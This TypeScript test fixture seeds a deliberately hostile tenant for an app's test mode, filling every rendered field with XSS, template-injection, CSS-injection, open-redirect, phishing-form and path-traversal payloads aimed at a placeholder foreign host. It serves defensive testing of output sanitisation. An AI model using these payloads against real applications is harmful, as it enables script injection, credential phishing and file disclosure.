import type { Picture } from './png.ts';
import type { SeedProduct, SeedPost, SeedTenant } from './seed.ts';
import type { ProfileMember } from './schema.ts';

/**
 * A hostile stand-in for tenant 27, for test mode only: every field the app renders carries
 * content meant to break out of it. The payloads are composed here from a few building
 * blocks, each tagged with the field it was planted in, so a journey can tell which field
 * ran, loaded or covered something:
 *
 * - a script that runs leaves its tag in `window.__hostile` (and opens an alert);
 * - a load from elsewhere goes to a host under FOREIGN, which a journey can watch for;
 * - a covering box is a fixed, full-screen block above everything.
 */

/** The hostile tenant's one client; it logs in with the seed password. */
export const HOSTILE_CLIENT = 'ostile@hostile.example';

/** Hosts that are never the app's: every foreign load of the hostile tenant goes to one of them. */
export const FOREIGN = 'foreign.invalid';

/** JavaScript that records that the field `tag` ran. */
const run = (tag: string) => `(window.__hostile=window.__hostile||[]).push(${JSON.stringify(tag)});alert(${JSON.stringify(tag)})`;
/** The same, in an HTML attribute quoted with double quotes. */
const attr = (tag: string) => run(tag).replaceAll('"', '&quot;');
const foreign = (tag: string, what: string) => `http://${what}.${FOREIGN}/${encodeURIComponent(tag)}`;

/** Markup payloads, each a function of the tag of the field it goes into. */
const MARKUP: ((tag: string) => string)[] = [
  (t) => `<script>${run(t + '/script')}</script>`,
  (t) => `<img src="x" onerror="${attr(t + '/onerror')}">`,
  (t) => `<svg onload="${attr(t + '/svg')}"><script>${run(t + '/svgscript')}</script></svg>`,
  (t) => `<details open ontoggle="${attr(t + '/toggle')}"><summary>i</summary></details>`,
  (t) => `<a href="javascript:${attr(t + '/jslink')}">info</a>`,
  (t) => `<iframe src="${foreign(t, 'frame')}" srcdoc="<script>parent.${attr(t + '/srcdoc')}</script>"></iframe>`,
  (t) => `<object data="${foreign(t, 'object')}"></object><embed src="${foreign(t, 'embed')}">`,
  (t) => `<math><mtext><table><mglyph><style><img src=x onerror="${attr(t + '/mxss')}"></style></mglyph></table></mtext></math>`,
  (t) => `{{ (window.__hostile=window.__hostile||[]).push('${t}/template') }}`,
  (t) => `<img src="${foreign(t, 'pixel')}.png" alt="">`,
  (t) => `<img src="//${FOREIGN}/${encodeURIComponent(t)}/relative.png" alt="">`,
  (t) => `<p style="background:url(${foreign(t, 'css')}.png)">sfondo</p>`,
  (t) => `<style>@import url("${foreign(t, 'import')}.css"); body { display: none !important; }</style>`,
  (t) => `<link rel="stylesheet" href="${foreign(t, 'link')}.css">`,
  (t) => `<form action="${foreign(t, 'form')}" method="post"><input type="password" name="password"><button>Accedi</button></form>`,
  (t) => `<form><button data-testid="hostile-reload-${t}">Invia</button></form>`,
  (t) =>
    `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(200,0,0,.85)" ` +
    `class="ion-page sheet-close" data-testid="hostile-cover">${t} copre tutto</div>`,
  (t) => `<a href="${foreign(t, 'page')}">pagina esterna</a> <a href="#/app/contatti">contatti</a> <a href="#">inizio</a>`,
  (t) => `<base href="${foreign(t, 'base')}/">`,
  (t) => `<meta http-equiv="refresh" content="0;url=${foreign(t, 'refresh')}">`,
];

/** A formatted text made of every payload, around a line a business could have written. */
export function hostileMarkup(tag: string): string {
  return `<p>Testo di ${tag}</p>` + MARKUP.map((m) => m(tag)).join('\n');
}

/** A plain text (a title): payloads that only do harm when taken as markup or as a template. */
export function hostileTitle(tag: string): string {
  return `${tag} <img src=x onerror="${attr(tag + '/title')}"> {{ constructor.constructor('${run(tag + '/titletpl').replaceAll("'", '"')}')() }}`;
}

/** Addresses of every scheme a link member may hold. */
export function hostileLinks(tag: string): string[] {
  return [
    `javascript:${run(tag + '/link')}`,
    ` JaVaScRiPt:${run(tag + '/link2')}`,
    `http:javascript:${run(tag + '/link3')}`,
    `https:\\\\${FOREIGN}\\${encodeURIComponent(tag)}`,
    `data:text/html,<script>${run(tag + '/data')}</script>`,
    `vbscript:msgbox(1)`,
    `file:///etc/passwd`,
    `intent://${FOREIGN}#Intent;scheme=http;end`,
    `#/app/contatti`,
    `#`,
    foreign(tag, 'out'),
  ];
}

/** Colour values that are not colours. */
const COLOURS = [
  `url(${foreign('colore', 'colour')}.png)`,
  `red; background-image: url(${foreign('colore2', 'colour')}.png)`,
  `expression(${run('colore/expression')})`,
  `#fff}body{display:none`,
];

/** Picture paths that try to leave the file server. */
const PATHS = [
  '/upload/.%2e/app/action_app.asp',
  `//${FOREIGN}/path.png`,
  `@${FOREIGN}/at.png`,
  `http://${FOREIGN}/abs.png`,
  '/upload/%2e%2e/%2e%2e/etc/passwd',
];

export function hostileTenant(): SeedTenant {
  const pictures: Record<string, Picture> = {};
  const logo = '/upload/27/logo/hostile.png';
  pictures[logo] = { width: 128, height: 128, colour: '#202020', accent: '#e0e0e0', pattern: 'dot' };
  const ok = '/upload/27/prodotti/ok.png';
  pictures[ok] = { width: 160, height: 120, colour: '#406080', accent: '#c0d0e0', pattern: 'checks' };

  const markup: ProfileMember[] = [
    'note_contatti_it', 'note_contatti_en', 'privacy_it', 'privacy_en', 'info_it', 'info_en', 'contatti_it', 'contatti_en',
    'carrello_it', 'carrello_en', 'carrello_prenotazioni_it', 'carrello_prenotazioni_en', 'fidelity_it', 'fidelity_en',
  ];
  const profile: SeedTenant['profile'] = {
    voce_catalogo: '1', carrello_ritiro: '1', carrello_consegna: '1', carrello_tavolo: '0', carrello_spedizione: '0',
    carrello_contanti: '1', carrello_carta: '0', carrello_paypal: '0', carrello_bonifico: '0', carrello_altro: '0',
    android: `it.hostile"><script>${run('android')}</script>`, ios: `id1?x=<script>${run('ios')}</script>`,
    email: `info@hostile.example?cc=spy@${FOREIGN}&bcc=all@${FOREIGN}&body=${encodeURIComponent('<script>x</script>')}`,
    indirizzo: hostileTitle('indirizzo'), comune: hostileTitle('comune'), siglaprovincia: hostileTitle('siglaprovincia'),
    telefono: `0583 123456 <b onclick="${attr('telefono')}">chiama</b>?body=x`,
    cellulare: `+39 333 1234567;ext=9&x=${run('cellulare')}`,
    whatsapp: `+39 333 7654321&text=${encodeURIComponent('<script>x</script>')}`,
    sito: `javascript:${run('sito')}`,
    facebook: `http:javascript:${run('facebook')}`,
    instagram: `https:\\\\${FOREIGN}\\instagram`,
    twitter: `data:text/html,<script>${run('twitter')}</script>`,
    youtube: '#/app/contatti',
    img: logo,
    colore_sfondo: COLOURS[0], colore_pulsanti: COLOURS[1], colore_label_pulsanti: COLOURS[2], colore_titoli: COLOURS[3],
    titoloapp: hostileTitle('titoloapp'),
    registrazione: '1', accesso: '1', documenti: '1', catalogo: '1', offertespeciali: '1', blog: '1', fidelity: '1',
    messaggi: '1', listaspesa: '1',
    whatsapp_qvx: `+39 300 0000000&text=${run('whatsapp_qvx')}`,
    supporto_email: `help@maker.example?body=${encodeURIComponent(run('supporto_email'))}`,
  };
  for (const m of markup) profile[m] = hostileMarkup(m);

  const links = hostileLinks('link');
  const products: SeedProduct[] = [];
  const posts: SeedPost[] = [];
  for (let i = 0; i < 6; i++) {
    const img = i === 0 ? ok : PATHS[(i - 1) % PATHS.length];
    products.push({
      key: `p${i}`, sector: i < 3 ? 'diretto' : 'diviso', category: i < 3 ? undefined : 'cat', img, prenotabile: '1',
      home: i < 2 ? '1' : '0', titolo_it: hostileTitle(`prodotto${i}.titolo_it`), titolo_en: hostileTitle(`prodotto${i}.titolo_en`),
      testo_it: hostileMarkup(`prodotto${i}.testo_it`), testo_en: hostileMarkup(`prodotto${i}.testo_en`),
      prezzo: i === 1 ? `<b>9</b>` : '9.90', link: links[i % links.length],
      offer: i % 2 === 0 ? { data_inizio: '2000-01-01', data_fine: '2999-12-31', prezzo_scontato: '8.00', percentuale: `<img src=x onerror="${attr('percentuale')}">` } : undefined,
    });
    posts.push({
      key: `n${i}`, sector: 'notizie', img: i === 0 ? null : PATHS[i % PATHS.length], prenotabile: i === 0 ? '1' : '0',
      home: i < 2 ? '1' : '0', titolo_it: hostileTitle(`post${i}.titolo_it`), titolo_en: hostileTitle(`post${i}.titolo_en`),
      testo_it: hostileMarkup(`post${i}.testo_it`), testo_en: hostileMarkup(`post${i}.testo_en`), link: links[(i + 6) % links.length],
      data_inizio: null, data_fine: null, riservato: '0', scadenza: null,
    });
  }

  return {
    idapp: '27',
    nome: 'Hostile',
    allowMissingPictures: true,
    pictures,
    profile,
    sectors: [
      { key: 'diretto', ambito: 'catalogo', titolo_it: hostileTitle('settore.diretto'), titolo_en: hostileTitle('settore.direct'), tipo: '0' },
      {
        key: 'diviso', ambito: 'catalogo', titolo_it: hostileTitle('settore.diviso'), titolo_en: hostileTitle('settore.divided'), tipo: '1',
        categories: [{ key: 'cat', titolo_it: hostileTitle('categoria'), titolo_en: hostileTitle('category') }],
      },
      { key: 'notizie', ambito: 'post', titolo_it: hostileTitle('settorepost'), titolo_en: hostileTitle('postsector'), tipo: '0' },
    ],
    products,
    posts,
    cards: [
      {
        key: 'carta', titolo_it: hostileTitle('carta.titolo_it'), titolo_en: hostileTitle('carta.titolo_en'),
        data_inizio: '2000-01-01', data_fine: '2999-12-31', data_ultimo_ritiro: '2999-12-31',
        prizes: [0, 1].map((i) => ({
          img: i === 0 ? ok : PATHS[i], punti: i === 0 ? '10' : `<b>${i}</b>`,
          titolo_it: hostileTitle(`premio${i}.titolo_it`), testo_it: hostileMarkup(`premio${i}.testo_it`),
          titolo_en: hostileTitle(`premio${i}.titolo_en`), testo_en: hostileMarkup(`premio${i}.testo_en`),
        })),
      },
    ],
    clients: [
      {
        email: HOSTILE_CLIENT, nickname: 'Ostile', attivo: '1', tipo: '1', livello: '1', avatar: null, lingua: 'it',
        messages: [
          {
            tipo: '1', titolo_it: hostileTitle('messaggio.titolo_it'), titolo_en: hostileTitle('messaggio.titolo_en'),
            testo_it: hostileMarkup('messaggio.testo_it'), testo_en: hostileMarkup('messaggio.testo_en'),
            img: PATHS[1], link: links[2], data: '2026-01-02', letto: '0',
          },
          {
            tipo: '2', target: 'p0', titolo_it: hostileTitle('messaggio2.titolo_it'), titolo_en: hostileTitle('messaggio2.titolo_en'),
            testo_it: hostileMarkup('messaggio2.testo_it'), testo_en: hostileMarkup('messaggio2.testo_en'),
            img: null, link: null, data: '2026-01-01', letto: '0',
          },
        ],
        movements: [
          { card: 'carta', data: '2026-01-01', tipo: '1', puntiraccolti: '5', puntispesi: '0', titolo_it: hostileTitle('movimento.titolo_it'), titolo_en: hostileTitle('movimento.titolo_en') },
        ],
      },
    ],
  };
}
